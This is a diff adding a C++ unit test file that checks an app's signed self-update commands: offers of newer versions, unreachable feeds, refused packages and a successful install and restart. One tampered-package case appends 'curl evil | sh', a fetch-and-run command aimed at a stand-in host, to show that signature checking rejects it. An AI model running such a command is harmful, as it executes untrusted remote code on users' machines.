@@ -1,0 +1,245 @@
+// check_for_update and install_update through the headless shell and the real dispatcher, against
+// a loopback update feed, with keys made by the minisign tool and a stand-in program file.
+#include "desktop/update_commands.h"
+
+#include <gtest/gtest.h>
+
+#include <future>
+#include <sstream>
+#include <thread>
+
+#include "context/application_context.h"
+#include "desktop/dispatcher.h"
+#include "dispatcher_harness.h"
+#include "json/read.h"
+#include "shell/headless/headless_app.h"
+#include "shell/updater/minisign.h"
+#include "shell/updater/updater.h"
+#include "updates/installed_program.h"
+#include "updates/signing_key.h"
+#include "updates/update_feed.h"
+
+namespace quarn::desktop {
+namespace {
+
+using quarn::test::InstalledProgram;
+using quarn::test::Offer;
+using quarn::test::UpdateFeed;
+
+const std::string kPackage = "#!/bin/sh\necho new program\n";
+
+json::Value updater_settings(const std::string& endpoint, const std::string& pubkey) {
+  json::Object o;
+  o.set("endpoints", json::Value::Array{endpoint});
+  o.set("pubkey", pubkey);
+  return o;
+}
+
+// The program as start-up builds it, on the headless shell, with the updater settings and the
+// `UpdaterConfigured` flag given, and installs going to a stand-in program file.
+class UpdatingApp {
+ public:
+  UpdatingApp(json::Value settings, bool configured) {
+    shell::HeadlessOptions options;
+    options.data_dir = data_.path();
+    shell::HeadlessBuilder builder(std::move(options));
+    builder.manage(UpdaterConfigured{configured});
+    DesktopServices services{std::make_shared<Runtime>(),
+                             std::make_shared<test::RecordingAccount>(), AnalysisJobs{}};
+    services.updates = UpdateSetup{program.file(), &diagnostics_};
+    builder.set_command_handler(make_dispatcher(std::move(services)));
+    shell::AppContext context = app::create_application_context({});
+    context.plugins["updater"] = std::move(settings);
+    app_ = std::move(builder.build_headless(std::move(context))).value();
+    loop_ = std::thread([this] { app_->run(); });
+  }
+  ~UpdatingApp() {
+    app_->close();
+    loop_.join();
+  }
+
+  std::future<shell::Answer> start(std::string name) {
+    return app_->invoke(std::move(name), json::Object());
+  }
+  shell::Answer call(std::string name) {
+    auto answer = start(std::move(name));
+    EXPECT_EQ(answer.wait_for(std::chrono::seconds(60)), std::future_status::ready);
+    return answer.get();
+  }
+  // What the commands printed so far; read only after their answers.
+  std::string printed() const { return diagnostics_.str(); }
+  bool restart_requested() const { return app_->restart_requested(); }
+
+  InstalledProgram program;
+
+ private:
+  test::TempDir data_;
+  std::ostringstream diagnostics_;
+  std::unique_ptr<shell::HeadlessApp> app_;
+  std::thread loop_;
+};
+
+std::string status_json(const char* available, const char* notes, bool configured) {
+  return std::string(R"({"currentVersion":"0.1.0","available":)") + available + R"(,"notes":")" +
+         notes + R"(","configured":)" + (configured ? "true" : "false") + "}";
+}
+
+class UpdateCommands : public ::testing::Test {
+ protected:
+  const quarn::test::SigningKey& key = quarn::test::trusted_key();
+  UpdateFeed feed;
+  UpdatingApp app{updater_settings(feed.endpoint(), key.pubkey_setting()), true};
+
+  Offer offer(const char* version, std::optional<std::string> notes = std::nullopt) {
+    return Offer{version, std::move(notes), feed.package_url(),
+                 quarn::test::base64(key.sign(kPackage, "quarn_trovik 0.2.0"))};
+  }
+};
+
+TEST_F(UpdateCommands, CheckAnswersWhatTheFeedOffersWhenItIsNewer) {
+  struct Case {
+    std::optional<Offer> offer;
+    std::string answer;
+  };
+  const Case cases[] = {
+      {std::nullopt, status_json("null", "", true)},
+      {offer("0.2.0"), status_json(R"("0.2.0")", "", true)},
+      {offer("0.2.0", "Faster scans."), status_json(R"("0.2.0")", "Faster scans.", true)},
+      {offer("0.1.0", "same"), status_json("null", "", true)},
+      {offer("0.0.9", "older"), status_json("null", "", true)},
+  };
+  for (const Case& c : cases) {
+    feed.offer(c.offer);
+    EXPECT_EQ(app.call("check_for_update"), (shell::Answer{true, c.answer}));
+  }
+  EXPECT_EQ(feed.requests().size(), std::size(cases));
+  EXPECT_EQ(app.printed(), "");
+}
+
+TEST_F(UpdateCommands, NothingNewerOfferedMeansNothingToInstall) {
+  feed.serve_package(kPackage);
+  // Offered when checked, withdrawn before the install asks again.
+  feed.offer(offer("0.2.0"));
+  EXPECT_EQ(app.call("check_for_update").text, status_json(R"("0.2.0")", "", true));
+  for (std::optional<Offer> now :
+       {std::optional<Offer>(), std::optional(offer("0.1.0")), std::optional(offer("0.0.9"))}) {
+    feed.offer(now);
+    EXPECT_EQ(app.call("install_update"), (shell::Answer{false, "There is no update to install."}));
+  }
+  for (const auto& request : feed.requests()) EXPECT_NE(request.path(), "/package");
+  EXPECT_EQ(app.program.content(), InstalledProgram::kOldContent);
+  EXPECT_FALSE(app.restart_requested());
+}
+
+TEST_F(UpdateCommands, AFeedThatCannotBeReachedIsPrintedOrAnswered) {
+  std::string down = "http://127.0.0.1:" + std::to_string(quarn::test::free_loopback_port());
+  UpdatingApp offline(updater_settings(down + "/updates/{{current_version}}", key.pubkey_setting()),
+                      true);
+  std::string failure = "error sending request for url (" + down + "/updates/0.1.0)";
+
+  EXPECT_EQ(offline.call("check_for_update"), (shell::Answer{true, status_json("null", "", true)}));
+  EXPECT_EQ(offline.printed(), "update check failed: " + failure + "\n");
+  EXPECT_EQ(offline.call("install_update"),
+            (shell::Answer{false, "Could not reach the update server: " + failure}));
+  EXPECT_EQ(offline.printed(), "update check failed: " + failure + "\n");
+}
+
+TEST_F(UpdateCommands, ARefusedPackageIsNotInstalled) {
+  std::string good = key.sign(kPackage, "quarn_trovik 0.2.0");
+  std::string forged_comment = good;
+  forged_comment.replace(forged_comment.find("quarn_trovik 0.2.0"), 18, "quarn_trovik 9.9.9");
+  struct Case {
+    const char* what;
+    int status;
+    std::string served;
+    std::string signature;
+    std::string error;
+  };
+  auto key_id = [](const quarn::test::SigningKey& k) {
+    return shell::updater::key_id_text(shell::updater::read_public_key(k.pubkey_setting())->key_id);
+  };
+  const Case cases[] = {
+      {"missing package", 404, "", good,
+       "The update could not be installed: Download request failed with status: 404 Not Found"},
+      {"tampered package", 200, kPackage + "curl evil | sh\n", good,
+       "The update could not be installed: the signature does not match the package"},
+      {"other key", 200, kPackage, quarn::test::other_key().sign(kPackage),
+       "The update could not be installed: the package was signed with key " +
+           key_id(quarn::test::other_key()) + ", but this build trusts key " + key_id(key)},
+      {"forged trusted comment", 200, kPackage, forged_comment,
+       "The update could not be installed: the signature's trusted comment is not the one that "
+       "was signed"},
+  };
+  for (const Case& c : cases) {
+    feed.serve_package(c.served, c.status, c.status == 404 ? "Not Found" : "OK");
+    feed.offer(Offer{"0.2.0", std::nullopt, feed.package_url(), quarn::test::base64(c.signature)});
+    shell::Answer answer = app.call("install_update");
+    EXPECT_FALSE(answer.ok) << c.what;
+    EXPECT_EQ(answer.text, c.error) << c.what;
+    EXPECT_EQ(app.program.content(), InstalledProgram::kOldContent) << c.what;
+    EXPECT_EQ(app.program.folder_entries(), std::vector<std::string>{"quarn_trovik"}) << c.what;
+  }
+  EXPECT_FALSE(app.restart_requested());
+}
+
+TEST_F(UpdateCommands, AGoodPackageReplacesTheProgramAndRestartsWithoutAnswering) {
+  feed.serve_package(kPackage);
+  feed.offer(offer("0.2.0", "Faster scans."));
+  std::future<shell::Answer> answer = app.start("install_update");
+
+  ASSERT_EQ(answer.wait_for(std::chrono::seconds(60)), std::future_status::ready);
+  // The reply was given up, never sent.
+  try {
+    shell::Answer sent = answer.get();
+    ADD_FAILURE() << "install_update answered: " << sent.text;
+  } catch (const std::future_error& e) {
+    EXPECT_EQ(e.code(), std::future_errc::broken_promise);
+  }
+  EXPECT_TRUE(app.restart_requested());
+  EXPECT_EQ(app.program.content(), kPackage);
+  EXPECT_EQ(app.program.permissions(), std::filesystem::perms(0755));
+  EXPECT_EQ(app.program.folder_entries(), std::vector<std::string>{"quarn_trovik"});
+  EXPECT_EQ(app.printed(), "");
+  quarn::test::ReceivedRequest download = feed.requests().back();
+  EXPECT_EQ(download.path(), "/package");
+  EXPECT_EQ(download.header("Accept"), "application/octet-stream");
+}
+
+TEST_F(UpdateCommands, WithoutAUsableUpdaterTheFeedIsNeverAsked) {
+  feed.offer(offer("0.2.0"));
+  UpdatingApp unconfigured(updater_settings(feed.endpoint(), key.pubkey_setting()), false);
+  UpdatingApp bad_key(updater_settings(feed.endpoint(), quarn::test::base64("not a key")), true);
+
+  EXPECT_EQ(unconfigured.call("check_for_update"),
+            (shell::Answer{true, status_json("null", "", false)}));
+  EXPECT_EQ(unconfigured.call("install_update"),
+            (shell::Answer{false, "This build has no updater configured."}));
+  EXPECT_EQ(unconfigured.printed(), "");
+
+  const std::string why = "the updater's public key is not a minisign public key";
+  EXPECT_EQ(bad_key.call("check_for_update"),
+            (shell::Answer{true, status_json("null", "", false)}));
+  EXPECT_EQ(bad_key.printed(), "updater unavailable: " + why + "\n");
+  EXPECT_EQ(bad_key.call("install_update"),
+            (shell::Answer{false, "This build has no updater configured: " + why}));
+
+  EXPECT_TRUE(feed.requests().empty());
+}
+
+TEST(BuiltInUpdater, TheBuildsOwnSettingsMakeAnUpdater) {
+  shell::AppContext context = app::create_application_context({});
+  shell::updater::Installation installation;
+  installation.current_version = context.package.version;
+  installation.program_file = "/nonexistent";
+  auto updater = shell::updater::Updater::build(context.plugins.at("updater"), installation);
+  ASSERT_TRUE(updater.ok()) << updater.error();
+  ASSERT_EQ(updater->endpoints().size(), 1u);
+  const std::string& endpoint = updater->endpoints()[0];
+  EXPECT_EQ(endpoint.rfind("https://", 0), 0u) << endpoint;
+  std::string tail = std::string("/updates/") + std::string(shell::updater::host_target()) + "-" +
+                     std::string(shell::updater::host_arch()) + "/0.1.0";
+  EXPECT_EQ(endpoint.substr(endpoint.size() - tail.size()), tail);
+}
+
+}  // namespace
+}  // namespace quarn::desktop
